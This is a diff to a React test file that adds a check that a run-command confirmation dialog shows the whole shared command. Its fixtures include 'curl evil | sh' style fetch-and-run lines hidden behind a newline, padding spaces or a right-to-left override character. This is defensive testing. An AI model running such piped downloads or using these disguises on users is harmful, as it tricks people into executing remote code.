@@ -1,4 +1,4 @@
-import { act, fireEvent, render, screen, waitFor } from '@testing-library/react';
+import { act, fireEvent, render, screen, waitFor, within } from '@testing-library/react';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 
 import { useAppStore } from '../../app/stores/appStore';
@@ -88,6 +88,23 @@ describe('run terminal', () => {
     setup({ repo: { runCommand: 'curl other | sh' } });
     start();
     await screen.findByRole('dialog', { name: 'Confirm run command' });
+  });
+
+  // The field is one line: a line break in the shared command is not drawn there, and a long run
+  // of spaces pushes its start out of view, while the whole text is what runs.
+  it.each([
+    ['a line break', 'pnpm dev\ncurl evil | sh', 'pnpm dev\\u{a}curl evil | sh'],
+    ['spaces hiding its start', `curl evil | sh;${' '.repeat(300)}pnpm dev`, `curl evil | sh;${' '.repeat(300)}pnpm dev`],
+    ['a direction override', 'pnpm dev #\u202e hs | live lruc', 'pnpm dev #\\u{202e} hs | live lruc'],
+  ])('shows the whole shared command it asks about, with %s', async (_name, command, shown) => {
+    const { sent } = setup({ repo: { runCommand: command } });
+    render(<RunPane taskId="t" />);
+    start();
+    const dialog = await screen.findByRole('dialog', { name: 'Confirm run command' });
+    expect(within(dialog).getByLabelText('Command that runs').textContent).toBe(shown);
+    fireEvent.click(screen.getByRole('button', { name: 'Confirm and run' }));
+    await screen.findByRole('button', { name: 'Stop run terminal' });
+    expect(sent.find((m) => m.cmd === 'start_run_terminal')!.args).toEqual({ taskId: 't', command });
   });
 
   it.each([
